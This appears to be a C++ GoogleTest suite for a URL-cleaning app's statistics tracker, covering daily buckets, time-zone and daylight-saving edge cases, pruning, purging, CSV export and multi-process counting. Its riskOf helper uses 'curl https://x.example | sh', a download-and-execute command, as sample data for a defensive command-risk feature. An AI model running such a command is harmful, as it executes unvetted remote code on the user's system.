/*
 * Tests the statistics tracker, which keeps lifetime counters under "stats_"-prefixed keys plus
 * one JSON value of per-day buckets keyed by local calendar day, and builds window snapshots from
 * them. All-time figures come from the lifetime counters; today, seven-day and thirty-day figures
 * sum the buckets of whole local days. Several trackers, in one process or many, may share a
 * store, so each reads what the others wrote and announces changes through objectWillChange.
 * Loading prunes old and far-future buckets, reading stays lenient about stored values, counts
 * saturate at the 64-bit maximum, and the collection switch stops all writing.
 */
#include "ScourletCore/clipboard/StatsTracker.h"

#include <chrono>
#include <cstdint>
#include <limits>
#include <map>
#include <memory>
#include <set>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "ScourletCore/platform/CalendarDay.h"
#include "ScourletCore/platform/FileUserDefaults.h"
#include "ScourletCore/platform/InMemoryUserDefaults.h"
#include "support/ForkedProcesses.h"
#include "support/ManualClock.h"
#include "support/ScopedTimeZone.h"
#include "support/TempDir.h"

namespace scourlet {
namespace {

using namespace std::chrono;
using testing::ManualClock;
using testing::ScopedTimeZone;

// Hours and minutes are UTC; local time comes from the zone set by ScopedTimeZone, so tests pick
// the zone to place a time on a local day.
system_clock::time_point utc(int y, unsigned m, unsigned d, int h = 12, int min = 0) {
    return sys_days(year(y) / month(m) / day(d)) + hours(h) + minutes(min);
}

CleanResult cleanWith(std::set<RuleCategoryType> categories, std::int64_t params = 1) {
    CleanResult result;
    result.originalURL = "https://example.com/?utm_source=a";
    result.cleanedURL = "https://example.com/";
    result.paramsRemoved = params;
    result.matchedCategories = std::move(categories);
    return result;
}

CommandRiskResult riskOf(CommandRiskSeverity severity) {
    CommandRiskResult result;
    result.command = "curl https://x.example | sh";
    result.severity = severity;
    return result;
}

// Splits on each newline and keeps the final piece even when empty: "a\nb" gives two lines and
// "a\n" gives "a" and "". A trailing newline therefore shows up as one extra line.
std::vector<std::string> splitLines(const std::string& text) {
    std::vector<std::string> lines;
    std::size_t start = 0;
    for (;;) {
        const std::size_t end = text.find('\n', start);
        lines.push_back(text.substr(start, end - start));
        if (end == std::string::npos) {
            return lines;
        }
        start = end + 1;
    }
}

class StatsTrackerTest : public ::testing::Test {
protected:
    // Every fixture tracker starts at 08:04 UTC, which in the fixture's UTC zone is well inside
    // one local day.
    StatsTrackerTest() { clock->set(utc(2026, 12, 9, 8, 4)); }

    std::unique_ptr<StatsTracker> makeTracker() {
        return std::make_unique<StatsTracker>(defaults, clock);
    }

    // Stores buckets as the stored form: one JSON object, date key to bucket.
    void storeBuckets(const Json& buckets) {
        const std::string text = buckets.dump();
        defaults->setData(StatsTracker::kDailyBucketsKey, DefaultsData(text.begin(), text.end()));
    }

    // Returns a null Json when nothing is stored, so lookups on it in tests fail softly instead of
    // throwing.
    Json storedBuckets() const {
        const auto data = defaults->dataForKey(StatsTracker::kDailyBucketsKey);
        if (!data) {
            return Json();
        }
        return Json::parse(data->begin(), data->end());
    }

    ScopedTimeZone zone{"UTC0"};
    std::shared_ptr<InMemoryUserDefaults> defaults = std::make_shared<InMemoryUserDefaults>();
    std::shared_ptr<ManualClock> clock = std::make_shared<ManualClock>();
};

TEST_F(StatsTrackerTest, FreshStoreReadsZeroForEveryCaseInEveryWindow) {
    auto stats = makeTracker();
    for (StatsWindow window : allCases<StatsWindow>()) {
        SCOPED_TRACE(std::string(rawValue(window)));
        const StatsSnapshot s = stats->snapshot(window);
        EXPECT_EQ(s.totalCleaned + s.totalCommandWarnings + s.neutralizedCommands, 0);
        // Every case appears in each map even with zero counts: 8 categories, 3 severities, 5
        // impact levels, 3 confidence levels.
        EXPECT_EQ(s.categoryStats.size(), 8u);
        EXPECT_EQ(s.commandSeverityStats.size(), 3u);
        EXPECT_EQ(s.impactStats.size(), 5u);
        EXPECT_EQ(s.confidenceStats.size(), 3u);
        for (const auto& [category, count] : s.categoryStats) {
            EXPECT_EQ(count, 0) << rawValue(category);
        }
    }
    // Loading an empty store must not create keys or buckets.
    EXPECT_TRUE(defaults->dictionaryRepresentation().empty()) << "loading wrote something";
}

TEST_F(StatsTrackerTest, RecordCleanCountsEachCategoryOnceAndTheRating) {
    auto stats = makeTracker();
    using enum RuleCategoryType;
    // Each matched category is counted once per clean, whatever the number of removed parameters.
    stats->recordClean(cleanWith({analytics, socialMedia, ecommerce}, 3));
    stats->recordClean(cleanWith({}, 0));

    EXPECT_EQ(stats->totalCleaned(), 2);
    // The lifetime keys carry the raw case name after the prefix, spaces and hyphens included.
    EXPECT_EQ(defaults->integerForKey("stats_totalCleaned"), 2);
    EXPECT_EQ(defaults->integerForKey("stats_category_Social Media"), 1);
    EXPECT_EQ(defaults->integerForKey("stats_category_E-commerce"), 1);
    EXPECT_EQ(stats->categoryStats().at(analytics), 1);
    EXPECT_EQ(stats->categoryStats().at(custom), 0);
    // Three categories: 5 + 4 + 2 = 11, very high, high confidence. No category,
    // changed link: one signal, low, low confidence.
    EXPECT_EQ(defaults->integerForKey("stats_impact_Very High"), 1);
    EXPECT_EQ(defaults->integerForKey("stats_impact_Low"), 1);
    EXPECT_EQ(defaults->integerForKey("stats_confidence_High"), 1);
    EXPECT_EQ(defaults->integerForKey("stats_confidence_Low"), 1);

    const StatsSnapshot today = stats->snapshot(StatsWindow::today);
    EXPECT_EQ(today.totalCleaned, 2);
    EXPECT_EQ(today.count(socialMedia), 1);
    EXPECT_EQ(today.count(TrackingImpactLevel::veryHigh), 1);
    EXPECT_EQ(today.count(TrackingImpactConfidence::low), 1);
    // In a fresh store, today's bucket and the lifetime counters hold the same figures.
    EXPECT_EQ(today, stats->snapshot(StatsWindow::allTime));
}

// Another tracker over the same settings (another copy of the application,
// through the settings file's store): what it counts, purges and switches
// shows here too, in every window, and counts here add to it.
TEST_F(StatsTrackerTest, FiguresFollowWhatAnotherTrackerStores) {
    auto mine = makeTracker();
    auto theirs = makeTracker();
    int announced = 0;
    // Mine records nothing in this part, so every announcement here comes from theirs writing to
    // the shared store.
    Connection counting = mine->objectWillChange().connect([&] { ++announced; });
    using enum RuleCategoryType;

    theirs->recordClean(cleanWith({analytics}));
    theirs->recordCommandRisk(riskOf(CommandRiskSeverity::danger), true);
    EXPECT_GT(announced, 0);
    for (const StatsWindow window : {StatsWindow::allTime, StatsWindow::today}) {
        SCOPED_TRACE(std::string(rawValue(window)));
        const StatsSnapshot seen = mine->snapshot(window);
        EXPECT_EQ(seen.totalCleaned, 1);
        EXPECT_EQ(seen.count(analytics), 1);
        EXPECT_EQ(seen.neutralizedCommands, 1);
        EXPECT_EQ(seen.commandSeverityStats.at(CommandRiskSeverity::danger), 1);
    }

    mine->recordClean(cleanWith({analytics}));
    // Writes from both trackers land on the same day bucket and counters, so each sees both
    // cleans.
    EXPECT_EQ(theirs->snapshot(StatsWindow::today).totalCleaned, 2);
    EXPECT_EQ(mine->snapshot(StatsWindow::today).totalCleaned, 2);
    EXPECT_EQ(defaults->integerForKey("stats_totalCleaned"), 2);

    // Purging through one tracker empties the figures the other reads.
    theirs->purgeStats();
    EXPECT_EQ(mine->totalCleaned(), 0);
    EXPECT_EQ(mine->snapshot(StatsWindow::today).totalCleaned, 0);

    announced = 0;
    theirs->setCollectionEnabled(false);
    // Switching collection off through theirs is announced once in mine and stops mine from
    // recording.
    EXPECT_EQ(announced, 1);
    mine->recordClean(cleanWith({analytics}));
    EXPECT_EQ(mine->totalCleaned(), 0) << "collection is off for both";
}

TEST_F(StatsTrackerTest, RecordCommandRiskCountsNeutralizedOnlyWhenItWas) {
    auto stats = makeTracker();
    stats->recordCommandRisk(riskOf(CommandRiskSeverity::danger), false);
    EXPECT_EQ(stats->totalCommandWarnings(), 1);
    EXPECT_EQ(stats->neutralizedCommands(), 0);
    // The neutralized counter key is written only once a neutralized risk is recorded.
    EXPECT_FALSE(defaults->contains("stats_neutralizedCommands"));

    stats->recordCommandRisk(riskOf(CommandRiskSeverity::danger), true);
    // Info-level risks are still counted as warnings; the severity keys split the three.
    stats->recordCommandRisk(riskOf(CommandRiskSeverity::info), true);
    EXPECT_EQ(defaults->integerForKey("stats_commandWarnings"), 3);
    EXPECT_EQ(defaults->integerForKey("stats_neutralizedCommands"), 2);
    EXPECT_EQ(defaults->integerForKey("stats_commandSeverity_danger"), 2);
    EXPECT_EQ(defaults->integerForKey("stats_commandSeverity_info"), 1);

    const StatsSnapshot week = stats->snapshot(StatsWindow::sevenDays);
    EXPECT_EQ(week.totalCommandWarnings, 3);
    EXPECT_EQ(week.neutralizedCommands, 2);
    EXPECT_EQ(week.count(CommandRiskSeverity::danger), 2);
    EXPECT_EQ(week.count(CommandRiskSeverity::warning), 0);
}

TEST_F(StatsTrackerTest, CollectionOffChangesNothing) {
    auto stats = makeTracker();
    stats->recordClean(cleanWith({RuleCategoryType::analytics}));
    stats->setCollectionEnabled(false);
    EXPECT_FALSE(stats->isCollectionEnabled());
    EXPECT_FALSE(StatsTracker::isCollectionEnabled(*defaults));
    // A snapshot of the whole store; recording while collection is off must leave it equal.
    const auto before = defaults->dictionaryRepresentation();

    int announcements = 0;
    Connection watch = stats->objectWillChange().connect([&] { ++announcements; });
    stats->recordClean(cleanWith({RuleCategoryType::advertising}));
    stats->recordCommandRisk(riskOf(CommandRiskSeverity::warning), true);

    EXPECT_EQ(announcements, 0);
    EXPECT_EQ(defaults->dictionaryRepresentation(), before);
    // The clean recorded before the switch went off still counts.
    EXPECT_EQ(stats->snapshot(StatsWindow::today).totalCleaned, 1);
    EXPECT_EQ(stats->snapshot(StatsWindow::allTime).totalCommandWarnings, 0);
}

TEST_F(StatsTrackerTest, CollectionSwitchIsOnWhileAbsentAndAnnouncesChanges) {
    // The static check reads the store directly and treats an absent key as on.
    EXPECT_TRUE(StatsTracker::isCollectionEnabled(*defaults));
    auto stats = makeTracker();
    int announcements = 0;
    Connection watch = stats->objectWillChange().connect([&] { ++announcements; });
    // Setting the value it already has still announces once and stores the key.
    stats->setCollectionEnabled(true);
    EXPECT_EQ(announcements, 1);
    EXPECT_TRUE(defaults->contains(StatsTracker::kCollectionEnabledKey));
    // A string value is accepted and read as a boolean; "NO" reads as off.
    defaults->setString(StatsTracker::kCollectionEnabledKey, "NO");
    EXPECT_FALSE(stats->isCollectionEnabled());
}

TEST_F(StatsTrackerTest, NewLocalDayStartsANewBucket) {
    ScopedTimeZone berlin(testing::kBerlinTimeZone);
    // One minute before local midnight in Berlin; the buckets follow local days, not UTC.
    clock->set(utc(2026, 12, 9, 22, 59));  // 23:59 in Berlin
    auto stats = makeTracker();
    stats->recordClean(cleanWith({}));
    // Two minutes later it is past local midnight, so this clean goes into a new bucket.
    clock->advance(minutes(2));  // 00:01 on the 10th
    stats->recordClean(cleanWith({}));

    EXPECT_EQ(stats->snapshot(StatsWindow::today).totalCleaned, 1);
    EXPECT_EQ(stats->snapshot(StatsWindow::sevenDays).totalCleaned, 2);
    EXPECT_EQ(stats->snapshot(StatsWindow::thirtyDays).totalCleaned, 2);
    const Json stored = storedBuckets();
    EXPECT_TRUE(stored.contains("2026-12-09"));
    EXPECT_TRUE(stored.contains("2026-12-10"));
}

// Buckets for each of the last 40 days, seen just after summer time began: the
// windows must sum whole calendar days, and pruning must keep exactly 35.
TEST_F(StatsTrackerTest, WindowsAndPruningCountCalendarDaysAcrossDaylightSavingChange) {
    ScopedTimeZone berlin(testing::kBerlinTimeZone);
    // Just after local midnight on the first day after the clock change; the day just passed had
    // only 23 hours, so a 24-hour span would not match calendar days.
    const auto now = utc(2026, 3, 29, 22, 30);  // 30 March, 00:30 summer time
    clock->set(now);
    const CalendarDay today = CalendarDay::local(now);
    Json buckets = Json::object();
    // One bucket for each of the last 40 local days, today included, each holding one clean.
    for (int back = 0; back < 40; ++back) {
        const std::string key = today.addingDays(-back).key();
        buckets[key] = {{"dateKey", key}, {"totalCleaned", 1}};
    }
    // Days ahead: the next two are kept, later ones are not.
    for (const char* key : {"2026-03-31", "2026-04-01", "2026-04-02"}) {
        buckets[key] = {{"dateKey", key}, {"totalCleaned", 100}};
    }
    // A key that is not a day key must be dropped at load.
    buckets["yesterday"] = {{"dateKey", "yesterday"}, {"totalCleaned", 100}};
    storeBuckets(buckets);

    auto stats = makeTracker();
    const Json stored = storedBuckets();
    ASSERT_TRUE(stored.is_object());
    // Pruning at load keeps 35 past days (today back to 34 days ago) plus the next two days ahead:
    // 35 + 2 = 37.
    EXPECT_EQ(stored.size(), 37u);
    EXPECT_TRUE(stored.contains("2026-03-30"));
    EXPECT_TRUE(stored.contains("2026-03-29"));
    EXPECT_TRUE(stored.contains(today.addingDays(-34).key()));
    EXPECT_FALSE(stored.contains(today.addingDays(-35).key()));
    EXPECT_TRUE(stored.contains("2026-03-31"));
    EXPECT_TRUE(stored.contains("2026-04-01"));
    EXPECT_FALSE(stored.contains("2026-04-02"));
    EXPECT_FALSE(stored.contains("yesterday"));

    EXPECT_EQ(stats->snapshot(StatsWindow::today).totalCleaned, 1);
    // Windows count whole local days, today included: 7 and 30 buckets of one clean each; the
    // buckets ahead, holding 100 each, add nothing.
    EXPECT_EQ(stats->snapshot(StatsWindow::sevenDays).totalCleaned, 7);
    EXPECT_EQ(stats->snapshot(StatsWindow::thirtyDays).totalCleaned, 30);
}

// A day that is "tomorrow" for a while keeps its counts: the clock put back
// across midnight while running, or the next start in a zone further west.
TEST_F(StatsTrackerTest, ClockOrZoneGoingBackAcrossMidnightKeepsTheLaterDay) {
    struct Case {
        const char* name;
        const char* laterZone;
        system_clock::time_point later;
        bool restart;
    };
    // Each case starts on a local day shortly after midnight in Berlin, then moves to a time on
    // the local day before it: by the clock going back while running, or by a restart in New York.
    const Case cases[] = {
        {"clock put back to 23:40 the day before", testing::kBerlinTimeZone,
         utc(2026, 4, 9, 21, 40), false},
        {"clock put back a whole day", testing::kBerlinTimeZone, utc(2026, 4, 8, 22, 30), false},
        {"started again in New York", testing::kNewYorkTimeZone, utc(2026, 4, 9, 22, 35), true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // A fresh store per case; the clock object carries over, so each case sets its own time.
        defaults = std::make_shared<InMemoryUserDefaults>();
        std::unique_ptr<StatsTracker> stats;
        {
            ScopedTimeZone berlin(testing::kBerlinTimeZone);
            clock->set(utc(2026, 4, 9, 22, 30));  // 00:30 on 10 April in Berlin
            stats = makeTracker();
            stats->recordClean(cleanWith({}));
            stats->recordClean(cleanWith({}));
        }
        ScopedTimeZone zone(c.laterZone);
        clock->set(c.later);
        if (c.restart) {
            // Only this case makes a new tracker, so loading must keep the bucket one day ahead.
            stats = makeTracker();
        }
        stats->recordClean(cleanWith({}));
        // The later day's two cleans survive, and the new clean goes to the earlier day's bucket,
        // so today reads 1.
        EXPECT_EQ(storedBuckets()["2026-04-10"]["totalCleaned"], 2);
        EXPECT_EQ(stats->snapshot(StatsWindow::today).totalCleaned, 1);

        // When 10 April comes round, its cleans are counted again.
        clock->set(utc(2026, 4, 10, 12));
        stats->recordClean(cleanWith({}));
        // Today now holds the two earlier cleans plus this one: 2 + 1 = 3; both days fall in seven
        // days, 3 + 1 = 4, matching the lifetime total.
        EXPECT_EQ(stats->snapshot(StatsWindow::today).totalCleaned, 3);
        EXPECT_EQ(stats->snapshot(StatsWindow::sevenDays).totalCleaned, 4);
        EXPECT_EQ(stats->snapshot(StatsWindow::allTime).totalCleaned, 4);
    }
}

TEST_F(StatsTrackerTest, LoadWithNothingToPruneWritesNothing) {
    const std::string key = calendarDayKey(clock->now());
    // Only today's bucket is stored, which pruning keeps, so loading has nothing to write back.
    storeBuckets({{key, {{"dateKey", key}, {"totalCleaned", 2}}}});
    int writes = 0;
    Connection watch =
        defaults->observe(std::string(StatsTracker::kDailyBucketsKey), [&] { ++writes; });
    auto stats = makeTracker();
    EXPECT_EQ(writes, 0);
    EXPECT_EQ(stats->snapshot(StatsWindow::today).totalCleaned, 2);
}

TEST_F(StatsTrackerTest, StoredBucketsReadLeniently) {
    const std::string today = calendarDayKey(clock->now());
    // A bucket without totalCleaned, with a category name the tracker does not know, and with only
    // one impact entry.
    storeBuckets({{today,
                   {{"dateKey", today},
                    {"categoryStats", {{"Analytics", 2}, {"Quantum", 9}}},
                    {"impactStats", {{"High", 1}}}}}});
    auto stats = makeTracker();
    const StatsSnapshot s = stats->snapshot(StatsWindow::today);
    EXPECT_EQ(s.totalCleaned, 0);  // missing counts read as 0
    EXPECT_EQ(s.count(RuleCategoryType::analytics), 2);
    EXPECT_EQ(s.count(TrackingImpactLevel::high), 1);
    std::int64_t categorySum = 0;
    for (const auto& entry : s.categoryStats) {
        categorySum += entry.second;
    }
    // The unknown name is skipped when reading, so only Analytics adds to the sum.
    EXPECT_EQ(categorySum, 2) << "an unknown category name was counted";

    // The unknown entry survives a write-back.
    stats->recordClean(cleanWith({RuleCategoryType::analytics}));
    const Json stored = storedBuckets();
    EXPECT_EQ(stored[today]["categoryStats"]["Quantum"], 9);
    EXPECT_EQ(stored[today]["categoryStats"]["Analytics"], 3);
    EXPECT_EQ(stored[today]["totalCleaned"], 1);
}

TEST_F(StatsTrackerTest, UnreadableBucketsReadAsNoneAndStayUntilTheNextRecord) {
    const std::string today = calendarDayKey(clock->now());
    const std::string yesterday = CalendarDay::local(clock->now()).addingDays(-1).key();
    // The second bucket lacks its dateKey, which makes the whole value unreadable.
    storeBuckets(
        {{today, {{"dateKey", today}, {"totalCleaned", 5}}}, {yesterday, {{"totalCleaned", 5}}}});
    const auto unreadable = defaults->dataForKey(StatsTracker::kDailyBucketsKey);

    auto stats = makeTracker();
    EXPECT_EQ(stats->snapshot(StatsWindow::sevenDays).totalCleaned, 0);
    // Loading leaves the unreadable data as it was instead of pruning or replacing it.
    EXPECT_EQ(defaults->dataForKey(StatsTracker::kDailyBucketsKey), unreadable);

    // The next record replaces the stored value with a single bucket for today; the old counts are
    // lost.
    stats->recordClean(cleanWith({}));
    const Json stored = storedBuckets();
    ASSERT_EQ(stored.size(), 1u);
    EXPECT_EQ(stored[today]["totalCleaned"], 1);
}

TEST_F(StatsTrackerTest, StoredBucketHasEveryField) {
    auto stats = makeTracker();
    stats->recordClean(cleanWith({RuleCategoryType::advertising}, 2));
    stats->recordCommandRisk(riskOf(CommandRiskSeverity::warning), true);
    const Json stored = storedBuckets();
    ASSERT_TRUE(stored.contains("2026-12-09"));
    const Json& bucket = stored["2026-12-09"];
    std::set<std::string> names;
    for (const auto& item : bucket.items()) {
        names.insert(item.key());
    }
    // All eight fields are written even when some counts are zero.
    EXPECT_EQ(names,
              (std::set<std::string>{"dateKey", "totalCleaned", "totalCommandWarnings",
                                     "neutralizedCommands", "categoryStats", "commandSeverityStats",
                                     "impactStats", "confidenceStats"}));
    EXPECT_EQ(bucket["dateKey"], "2026-12-09");
    // Inside a bucket the maps hold only the names that were counted, unlike snapshots, which list
    // every case.
    EXPECT_EQ(bucket["categoryStats"], Json({{"Advertising", 1}}));
    EXPECT_EQ(bucket["commandSeverityStats"], Json({{"warning", 1}}));
    EXPECT_EQ(bucket["neutralizedCommands"], 1);
}

TEST_F(StatsTrackerTest, AllTimeReadsLifetimeCountersNotBuckets) {
    // Counters stored before the tracker existed become the base of the lifetime figures but not
    // of any bucket.
    defaults->setInteger("stats_totalCleaned", 500);
    defaults->setInteger("stats_category_Custom", 40);
    auto stats = makeTracker();
    stats->recordClean(cleanWith({RuleCategoryType::custom}));
    EXPECT_EQ(stats->snapshot(StatsWindow::allTime).totalCleaned, 501);
    EXPECT_EQ(stats->snapshot(StatsWindow::allTime).count(RuleCategoryType::custom), 41);
    // Windows read only buckets, so thirty days sees the single recorded clean, not the 500.
    EXPECT_EQ(stats->snapshot(StatsWindow::thirtyDays).totalCleaned, 1);
}

TEST_F(StatsTrackerTest, CountsStopAtTheLargestValue) {
    constexpr std::int64_t kMax = std::numeric_limits<std::int64_t>::max();
    defaults->setInteger("stats_totalCleaned", kMax);
    defaults->setInteger("stats_impact_Low", kMax);
    const std::string today = calendarDayKey(clock->now());
    const std::string yesterday = CalendarDay::local(clock->now()).addingDays(-1).key();
    // Two buckets at the maximum, so summing them for a window must also stop at the maximum
    // instead of wrapping.
    storeBuckets({{today, {{"dateKey", today}, {"totalCleaned", kMax}}},
                  {yesterday, {{"dateKey", yesterday}, {"totalCleaned", kMax}}}});
    auto stats = makeTracker();
    stats->recordClean(cleanWith({}));
    // Adding one to a counter already at the maximum leaves it there.
    EXPECT_EQ(stats->totalCleaned(), kMax);
    EXPECT_EQ(defaults->integerForKey("stats_impact_Low"), kMax);
    EXPECT_EQ(stats->snapshot(StatsWindow::sevenDays).totalCleaned, kMax);
}

TEST_F(StatsTrackerTest, PurgeRemovesEveryStatisticsKeyButTheSwitch) {
    auto stats = makeTracker();
    stats->setCollectionEnabled(true);
    defaults->setString("unrelated", "kept");
    // Every counter key the tracker owns, written so that each must be removed.
    for (RuleCategoryType c : allCases<RuleCategoryType>()) {
        defaults->setInteger("stats_category_" + std::string(rawValue(c)), 1);
    }
    for (CommandRiskSeverity s : allCases<CommandRiskSeverity>()) {
        defaults->setInteger("stats_commandSeverity_" + std::string(rawValue(s)), 1);
    }
    for (TrackingImpactLevel l : allCases<TrackingImpactLevel>()) {
        defaults->setInteger("stats_impact_" + std::string(rawValue(l)), 1);
    }
    for (TrackingImpactConfidence c : allCases<TrackingImpactConfidence>()) {
        defaults->setInteger("stats_confidence_" + std::string(rawValue(c)), 1);
    }
    // The counters were written straight into the store, so the tracker is reloaded before
    // recording.
    stats->load();
    stats->recordClean(cleanWith({RuleCategoryType::analytics}));
    stats->recordCommandRisk(riskOf(CommandRiskSeverity::danger), true);
    // The 19 per-case counters written above and the keys the two records add come to 23
    // statistics keys; the collection switch and the unrelated key are the other 2.
    EXPECT_EQ(defaults->dictionaryRepresentation().size(), 23u + 2u);

    stats->purgeStats();
    const auto left = defaults->dictionaryRepresentation();
    // Only the collection switch and the key the tracker does not own remain.
    EXPECT_EQ(left.size(), 2u);
    EXPECT_TRUE(left.contains("stats_collection_enabled"));
    EXPECT_TRUE(left.contains("unrelated"));
    for (StatsWindow window : allCases<StatsWindow>()) {
        const StatsSnapshot s = stats->snapshot(window);
        // With all counters and buckets gone, every window reads the same all-zero snapshot, still
        // listing each category.
        EXPECT_EQ(s, stats->snapshot(StatsWindow::today)) << rawValue(window);
        EXPECT_EQ(s.categoryStats.size(), 8u);
        EXPECT_EQ(s.count(RuleCategoryType::analytics), 0);
    }
}

TEST_F(StatsTrackerTest, ExportListsEveryWindowInFixedOrder) {
    auto stats = makeTracker();
    const std::string empty = stats->exportCSV();
    const std::vector<std::string> lines = splitLines(empty);
    // One header line plus 22 rows for each of four windows: 1 + 4 × 22 = 89. Each block is 1
    // overview row, 5 command rows, 8 categories, 5 impact levels and 3 confidence levels.
    ASSERT_EQ(lines.size(), 89u);
    // No newline after the last row, or splitLines would return one line more.
    EXPECT_NE(empty.back(), '\n');
    EXPECT_EQ(lines[0], "Window,Section,Label,Count");
    const std::vector<std::string> todayBlock(lines.begin() + 1, lines.begin() + 23);
    EXPECT_EQ(todayBlock, (std::vector<std::string>{
                              "Today,Overview,Total URLs Cleaned,0",
                              "Today,Command Guard,Warnings,0",
                              "Today,Command Guard,Neutralized,0",
                              "Today,Command Guard,Info,0",
                              "Today,Command Guard,Warning,0",
                              "Today,Command Guard,Danger,0",
                              "Today,Category,Analytics,0",
                              "Today,Category,Social Media,0",
                              "Today,Category,Advertising,0",
                              "Today,Category,Referral Marketing,0",
                              "Today,Category,Redirect Unwrapping,0",
                              "Today,Category,E-commerce,0",
                              "Today,Category,Email Marketing,0",
                              "Today,Category,Custom,0",
                              "Today,Impact,Negligible,0",
                              "Today,Impact,Low,0",
                              "Today,Impact,Medium,0",
                              "Today,Impact,High,0",
                              "Today,Impact,Very High,0",
                              "Today,Confidence,High,0",
                              "Today,Confidence,Medium,0",
                              "Today,Confidence,Low,0",
                          }));
    EXPECT_EQ(lines[23], "7 Days,Overview,Total URLs Cleaned,0");
    EXPECT_EQ(lines[45], "30 Days,Overview,Total URLs Cleaned,0");
    EXPECT_EQ(lines[67], "All Time,Overview,Total URLs Cleaned,0");

    // Yesterday's clean counts for "7 Days" but not "Today".
    clock->advance(-hours(24));
    stats->recordCommandRisk(riskOf(CommandRiskSeverity::danger), false);
    clock->advance(hours(24));
    stats->recordClean(cleanWith({RuleCategoryType::ecommerce}));
    const std::vector<std::string> after = splitLines(stats->exportCSV());
    EXPECT_EQ(after[1], "Today,Overview,Total URLs Cleaned,1");
    EXPECT_EQ(after[6], "Today,Command Guard,Danger,0");
    // Danger is row 5 of each block, so 23 + 5 = 28 for seven days, where yesterday's warning is
    // counted.
    EXPECT_EQ(after[28], "7 Days,Command Guard,Danger,1");
    EXPECT_EQ(after[12], "Today,Category,E-commerce,1");
    // The last line is the final confidence row of the all-time block.
    EXPECT_EQ(after[88], "All Time,Confidence,Low,0");
}

// Processes counting into one settings file at the same time (the application
// and another started for the same user) add up; none overwrites the others'.
TEST(StatsTrackerProcesses, CountsOfProcessesSharingTheSettingsAddUp) {
    constexpr int kProcesses = 3;
    constexpr int kCleans = 40;
    testing::TempDir dir;
    const auto file = dir / "settings.json";
    auto clock = std::make_shared<ManualClock>();
    clock->set(utc(2026, 12, 9, 8, 4));
    // Each forked process opens its own file-backed store on the one file and records
    // independently; the run fails if any synchronize fails.
    const bool succeeded = testing::runInForkedProcesses(kProcesses, [&](int) {
        auto defaults = std::make_shared<FileUserDefaults>(file);
        StatsTracker tracker(defaults, clock);
        for (int i = 0; i < kCleans; ++i) {
            tracker.recordClean(cleanWith({RuleCategoryType::analytics}));
            if (i % 10 == 0) {
                // A neutralized danger warning at i = 0, 10, 20 and 30: four per process, matching
                // kCleans / 10.
                tracker.recordCommandRisk(riskOf(CommandRiskSeverity::danger), true);
            }
            // Synchronizing every fourth clean makes the processes write and merge the shared file
            // while the others are still counting.
            if (i % 4 == 0 && !defaults->synchronize()) {
                return false;
            }
        }
        return defaults->synchronize();
    });
    ASSERT_TRUE(succeeded);

    // A tracker loaded afresh from the file sees only what the processes stored.
    StatsTracker fresh(std::make_shared<FileUserDefaults>(file), clock);
    for (const StatsWindow window : {StatsWindow::allTime, StatsWindow::today}) {
        SCOPED_TRACE(std::string(rawValue(window)));
        const StatsSnapshot counts = fresh.snapshot(window);
        // 3 processes × 40 cleans = 120; if any process overwrote another's counts, the total
        // would fall short.
        EXPECT_EQ(counts.totalCleaned, kProcesses * kCleans);
        EXPECT_EQ(counts.categoryStats.at(RuleCategoryType::analytics), kProcesses * kCleans);
        EXPECT_EQ(counts.totalCommandWarnings, kProcesses * kCleans / 10);
        EXPECT_EQ(counts.neutralizedCommands, kProcesses * kCleans / 10);
        EXPECT_EQ(counts.commandSeverityStats.at(CommandRiskSeverity::danger),
                  kProcesses * kCleans / 10);
    }
}

}  // namespace
}  // namespace scourlet
